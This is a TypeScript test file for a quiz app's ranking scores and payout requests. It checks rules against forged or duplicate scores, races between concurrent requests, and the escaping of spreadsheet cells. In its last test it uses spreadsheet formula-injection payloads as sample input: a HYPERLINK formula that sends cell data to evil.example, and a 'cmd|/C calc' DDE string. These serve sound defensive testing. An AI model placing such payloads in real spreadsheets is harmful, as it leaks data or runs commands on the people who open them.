// What the services host lets a user store as their ranking score and ask a
// payout for: one entry of their own, never above the quiz and debate totals
// they have stored, and a payout row only from their own entry of 20,000
// points or more that those totals still bear out, once for each score it
// reaches (whichever entry carries it), carrying that entry's score and the
// account's e-mail, every cell plain text for the spreadsheet.
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import type { TestHost } from '../../../test/host';
import { startHostWithFakeOutsideServices } from '../../../test/app-session';
import { seedDocs } from '../../../test/seed-docs';
import { ApiManager, TesselsheetganadoresCall } from '../../backend/api-requests';
import { outcome, profileRef, remoteDb, signInAs } from '../../../test/db-host';
import {
  createMemoryFirestore,
  deleteDoc,
  doc,
  getDoc,
  setDoc,
  updateDoc,
  type DocumentData,
  type Firestore,
} from '../../platform/db';
import { MAX_CELL_CHARS } from '../../../server/relay/payout-requests';
import { setRelayBaseUrl } from '../../platform/relay';
import { setTokenProvider } from '../../platform/session';

/** Reference values of the fixtures (a reference is written by its path, whatever its database). */
const values = createMemoryFirestore();
/**
 * A full entry as the client writes it. The tables below call this while tests are being
 * collected, when the remote database does not exist yet, so the reference comes from the
 * in-memory one. The e-mail follows the same pattern as the account's in identify.
 */
const entry = (uid: string, score: number): DocumentData => ({
  USUARIOID: profileRef(values, uid),
  NOMBRE: uid,
  IMAGEN: '',
  PUNTUACIONNUEVA: score,
  NUMEROID2: uid,
  CORREOGANADOR: `${uid}@kovra.test`,
});
/**
 * Raw stored form for seeding, with the reference written as a path. Quiz results name their owner
 * in USUARIOID and their points in PUNTUACIONSUMA; debate totals use USUARIO and SUMAPUNTOS, so
 * the two helpers cannot stand in for each other.
 */
const quiz = (uid: string, points: number) => ({ USUARIOID: { $ref: `KOVRACOLLECTION/${uid}` }, PUNTUACIONSUMA: points });
const debate = (uid: string, points: number) => ({ USUARIO: { $ref: `KOVRACOLLECTION/${uid}` }, SUMAPUNTOS: points });
/** A ranking entry as stored (seeded past the rules). */
const storedEntry = (uid: string, score: number) => ({ USUARIOID: { $ref: `KOVRACOLLECTION/${uid}` }, PUNTUACIONNUEVA: score });

/**
 * Filled in by beforeAll. Code that runs during collection must reach these three through a
 * function, as it would otherwise capture undefined.
 */
let outside: Awaited<ReturnType<typeof startHostWithFakeOutsideServices>>;
let host: TestHost;
let db: Firestore;

// Starts one host for the whole suite. Its documents are shared and never reset, so later tests
// build on what earlier ones stored.
beforeAll(async () => {
  outside = await startHostWithFakeOutsideServices(
    { judgeApiKey: 'clave-juez', sheetAccountId: 'cuenta-hoja', sheetCredential: 'credencial-hoja' },
    '0',
  );
  host = outside.host;
  host.ctx.identify = (token) =>
    token?.startsWith('uid:') ? { uid: token.slice(4), email: `${token.slice(4)}@kovra.test`, admin: false } : null;
  // Ranking reads and writes go through this database, payout calls through the base URL set next;
  // both lead to the same host.
  db = remoteDb(host);
  setRelayBaseUrl(host.url);
  // Ana has earned 1,200 + 800 in quizzes and 950 in a debate: 2,950.
  // Beto has earned 25,000; Carla 19,999; Dora exactly 20,000.
  seedDocs(host, {
    'PUNTUACIONFINALQUIZ/q1': quiz('ana', 1200),
    'PUNTUACIONFINALQUIZ/q2': quiz('ana', 800),
    'PUNTUACIONCHAT/d1ana': debate('ana', 950),
    'PUNTUACIONFINALQUIZ/q3': { USUARIOID: { $ref: 'KOVRACOLLECTION/ana' } },
    'PUNTUACIONFINALQUIZ/q4': quiz('beto', 20000),
    'PUNTUACIONCHAT/d1beto': debate('beto', 5000),
    'PUNTUACIONFINALQUIZ/q5': quiz('carla', 19999),
    'PUNTUACIONCHAT/d1dora': debate('dora', 20000),
    // Winners whose payout rows test the sheet's cells, and one who deletes a total after uploading.
    'PUNTUACIONFINALQUIZ/q7': quiz('=fran', 30000),
    'PUNTUACIONFINALQUIZ/q8': quiz('gus', 30000),
    'PUNTUACIONCHAT/d1eli': debate('eli', 20000),
    'TABLATOP/fran': storedEntry('=fran', 30000),
    'TABLATOP/gus': storedEntry('gus', 30000),
    'TABLATOP/eli': storedEntry('eli', 20000),
    // A winner who asks again for the points she has asked for, under another entry or score.
    'PUNTUACIONFINALQUIZ/q11': quiz('jana', 25000),
    'TABLATOP/jana': storedEntry('jana', 25000),
  });
});
// The database connection ends before the host it talks to is closed. The base URL and the token
// provider are shared module state, so they are put back to giving nothing.
afterAll(async () => {
  db.terminate();
  setRelayBaseUrl(null);
  setTokenProvider(async () => null);
  await outside.close();
});

/**
 * Both helpers return a function instead of writing at once: the tables are built before the host
 * runs, and the write has to happen after the right user has signed in.
 */
const create = (id: string, data: DocumentData) => () => setDoc(doc(db, `TABLATOP/${id}`), data);
const raise = (id: string, score: number) => () => updateDoc(doc(db, `TABLATOP/${id}`), { PUNTUACIONNUEVA: score });

// The rows depend on their order. Ana's totals are 1,200 + 800 + 950 = 2,950 (her result without a
// score adds nothing), so 2,951 is refused and 2,950 is stored; the rows after it change that
// entry. The entries of Dora, Carla and Beto made here are used again by the payout tests.
describe('a ranking score', () => {
  it.each<[string, string, () => Promise<unknown>, string]>([
    ['a score above what the user earned', 'ana', create('ana', entry('ana', 2951)), 'permission-denied'],
    ['an entry holding the sum of the totals', 'ana', create('ana', entry('ana', 2950)), 'ok'],
    ['a lower, stale sum', 'ana', raise('ana', 2000), 'ok'],
    ['a forged total on a later upload', 'ana', raise('ana', 20000), 'permission-denied'],
    ["a second entry under another user's name", 'ana', create('ana2', entry('beto', 10)), 'permission-denied'],
    ["a user raising another's entry", 'beto', raise('ana', 2950), 'permission-denied'],
    ['an entry of exactly the winning score, earned', 'dora', create('dora', entry('dora', 20000)), 'ok'],
    ['an entry just under it, earned', 'carla', create('carla', entry('carla', 19999)), 'ok'],
    ['an entry above it, earned', 'beto', create('beto', entry('beto', 25000)), 'ok'],
    ["a second entry of one's own", 'beto', create('beto2', entry('beto', 20000)), 'permission-denied'],
  ])('%s (as %s): %s', async (_name, uid, write, expected) => {
    // The write is handed over uncalled, so that it runs as the row's user.
    expect(await outcome(uid, write)).toBe(expected);
  });

  it('counts the totals as stored at the moment of the write: a total stored later raises what may be stored', async () => {
    // Ana's totals are still 2,950 here, so 3,050 is refused. The 100 points seeded next make the
    // same write acceptable.
    expect(await outcome('ana', raise('ana', 3050))).toBe('permission-denied');
    seedDocs(host, { 'PUNTUACIONFINALQUIZ/q6': { USUARIOID: { $ref: 'KOVRACOLLECTION/ana' }, PUNTUACIONSUMA: 100 } });
    expect(await outcome('ana', raise('ana', 3050))).toBe('ok');
    signInAs('ana');
    // Reads the entry back, so that an accepted write which stored nothing would not pass.
    expect((await getDoc(doc(db, 'TABLATOP/ana'))).get('PUNTUACIONNUEVA')).toBe(3050);
  });
});

// Twenty different document ids but one owner, and the score is earned, so each create would be
// accepted on its own. Only the limit of one entry per user can refuse nineteen of them.
it('stores one entry of twenty created at once by one user', async () => {
  seedDocs(host, { 'PUNTUACIONFINALQUIZ/q9': quiz('hugo', 20000) });
  const creates = Array.from({ length: 20 }, (_, i) => create(`hugo${i}`, entry('hugo', 20000)));
  signInAs('hugo');
  // Each rejection is turned into its code; otherwise Promise.all would reject at the first
  // refusal and the other outcomes would be lost.
  const outcomes = await Promise.all(
    creates.map((c) =>
      c().then(
        () => 'ok',
        (e: { code?: string }) => e.code,
      ),
    ),
  );
  expect(outcomes.filter((o) => o === 'ok')).toHaveLength(1);
  expect(outcomes.filter((o) => o === 'permission-denied')).toHaveLength(19);
  // Counts what is really stored, independently of the answers given to the client.
  const stored = await Promise.all(creates.map((_, i) => getDoc(doc(db, `TABLATOP/hugo${i}`))));
  expect(stored.filter((d) => d.exists())).toHaveLength(1);
});

// Relies on the entries left by the tests above: Beto 25,000, Dora 20,000, Carla 19,999 and Ana
// 3,050. Run alone, these tests would find some of them missing.
describe('a payout request', () => {
  // A function, because this body runs during collection, before beforeAll has assigned outside.
  const sheet = () => outside.sheet;
  // Tests repeat the same call with the same arguments, and each has to be answered by the host
  // and not by a remembered response.
  beforeEach(() => ApiManager.clearCache());

  it("reaches the gateway with the account's own e-mail and its entry's stored score, whatever was sent", async () => {
    const before = sheet().received.length;
    signInAs('beto');
    // The e-mail and the score sent are deliberately not Beto's. The row must still carry his
    // account's e-mail and the stored 25,000, the latter as text.
    const res = await TesselsheetganadoresCall.call('otra@kovra.test', 'Beto', '3001234567', 999999, 'Beto N');
    expect(res.statusCode).toBe(200);
    expect(sheet().received.length).toBe(before + 1);
    expect(JSON.parse(sheet().received.at(-1)!.body.toString('utf8'))).toEqual({
      a: 'beto@kovra.test',
      b: 'Beto',
      c: '3001234567',
      d: '25000',
      e: 'Beto N',
    });
  });

  // In order: Dora's second row is refused only because her first was sent. Every row sends a
  // score of 25,000, yet the answers follow the stored entries.
  it.each([
    ['an entry of exactly 20,000 points', 'dora', 200],
    ['the same entry and score asked again', 'dora', 409],
    ['an entry of 19,999 points', 'carla', 403],
    ['an entry under 20,000 points that asks with a forged score', 'ana', 403],
    ['a user without an entry', 'eva', 403],
  ])('from %s: status %i', async (_name, uid, status) => {
    const before = sheet().received.length;
    signInAs(uid);
    const res = await TesselsheetganadoresCall.call('x', 'y', '3001234567', 25000, 'w');
    expect(res.statusCode).toBe(status);
    // Only an accepted request may add a row to the sheet; a refusal has to leave the count as it
    // was.
    expect(sheet().received.length).toBe(before + (status === 200 ? 1 : 0));
  });

  // Rows run in order: Jana's first request is sent, then she tries to ask for the same points again.
  it.each<[string, number, () => Promise<unknown>]>([
    ['her first request', 200, async () => {}],
    ['her entry lowered by one point', 409, raise('jana', 24999)],
    [
      'her entry deleted and made again',
      409,
      async () => {
        // The old entry has to go first, as a user may hold only one. The answer is still 409, so
        // a request is remembered for the user's score and not for the entry's id.
        await deleteDoc(doc(db, 'TABLATOP/jana'));
        await create('jana2', entry('jana', 25000))();
      },
    ],
    [
      'a higher score, earned since',
      200,
      async () => {
        // The new total comes first: 25,000 + 1,000 = 26,000, and without it the raise itself
        // would be refused.
        seedDocs(host, { 'PUNTUACIONCHAT/d1jana': debate('jana', 1000) });
        await raise('jana2', 26000)();
      },
    ],
  ])('from a winner asking again, %s: status %i', async (_name, status, before) => {
    signInAs('jana');
    // Runs after the sign-in because its writes are made as Jana, and before the count so that
    // only the request's own row is measured.
    await before();
    const rows = sheet().received.length;
    const res = await TesselsheetganadoresCall.call('x', 'Jana', '3001234567', 1, 'Jana N');
    expect(res.statusCode).toBe(status);
    expect(sheet().received.length).toBe(rows + (status === 200 ? 1 : 0));
  });

  // The latest row the sheet received. It belongs to the request just made only if that request
  // was accepted.
  const row = () => JSON.parse(sheet().received.at(-1)!.body.toString('utf8'));
  // The e-mail "x" and the score 1 are fillers, as the host puts its own values in the row.
  const ask = (uid: string, nombre: string, numero: string, nombreNequi: string) => {
    signInAs(uid);
    return TesselsheetganadoresCall.call('x', nombre, numero, 1, nombreNequi);
  };

  // The requests overlap, so checking for an earlier request and recording the new one must act as
  // one step; otherwise several rows could be sent. The codes all have three digits, so the
  // default text sort puts the 200 first.
  it('sends one row of the same request made twenty times at once, and answers the others that it was asked', async () => {
    seedDocs(host, { 'PUNTUACIONFINALQUIZ/q10': quiz('ivan', 20000), 'TABLATOP/ivan': storedEntry('ivan', 20000) });
    const before = sheet().received.length;
    signInAs('ivan');
    const answers = await Promise.all(
      Array.from({ length: 20 }, () => TesselsheetganadoresCall.call('x', 'Ivan', '3001234567', 20000, 'Ivan N')),
    );
    expect(answers.map((a) => a.statusCode).sort()).toEqual([200, ...Array(19).fill(409)]);
    expect(answers.find((a) => a.statusCode === 409)?.jsonBody).toEqual({
      error: { code: 'payout-already-requested', message: 'Ya solicitaste el pago de esta puntuación.' },
    });
    expect(sheet().received.length).toBe(before + 1);
  });

  // Each case fails for one reason only. Eli's entry still says 20,000 but its total is gone; Gus
  // has points enough and a bad number. His refusal must not use up his score, because the next
  // test has him ask again and succeed.
  it.each<[string, string, () => Promise<unknown>, number, string]>([
    [
      'a winner who deleted a debate total after the upload',
      'eli',
      () => deleteDoc(doc(db, 'PUNTUACIONCHAT/d1eli')),
      403,
      'not-earned',
    ],
    ['a Nequi number that is no phone number', 'gus', async () => {}, 400, 'invalid-nequi-number'],
  ])('refuses %s, sending no row', async (_case, uid, before, status, code) => {
    signInAs(uid);
    await before();
    const rows = sheet().received.length;
    const res = await ask(uid, 'Nombre', code === 'invalid-nequi-number' ? '=1+1' : '3001234567', 'N');
    expect(res.statusCode).toBe(status);
    expect((res.jsonBody as { error: { code: string } }).error.code).toBe(code);
    expect(sheet().received.length).toBe(rows);
  });

  // Cells that begin with "=", "+" or "@" get a leading apostrophe, which makes a spreadsheet show
  // them as text. The phone number is accepted with its plus sign and is prefixed too, while the
  // plain 30000 stays as it is.
  it('makes every cell of a row plain text for the spreadsheet and caps its length', async () => {
    const res = await ask(
      '=fran',
      '=HYPERLINK("http://evil.example/?x="&A1,"Cobrar")',
      '+57 300 123 4567',
      "@SUM(1+1)*cmd|' /C calc'!A0",
    );
    expect(res.statusCode).toBe(200);
    expect(row()).toEqual({
      a: "'=fran@kovra.test",
      b: `'=HYPERLINK("http://evil.example/?x="&A1,"Cobrar")`,
      c: "'+57 300 123 4567",
      d: '30000',
      e: "'@SUM(1+1)*cmd|' /C calc'!A0",
    });
    // An overlong name is cut to MAX_CELL_CHARS rather than refused.
    expect((await ask('gus', 'G'.repeat(900_000), '3001234567', 'Gus')).statusCode).toBe(200);
    expect(row().b).toBe('G'.repeat(MAX_CELL_CHARS));
  });
});
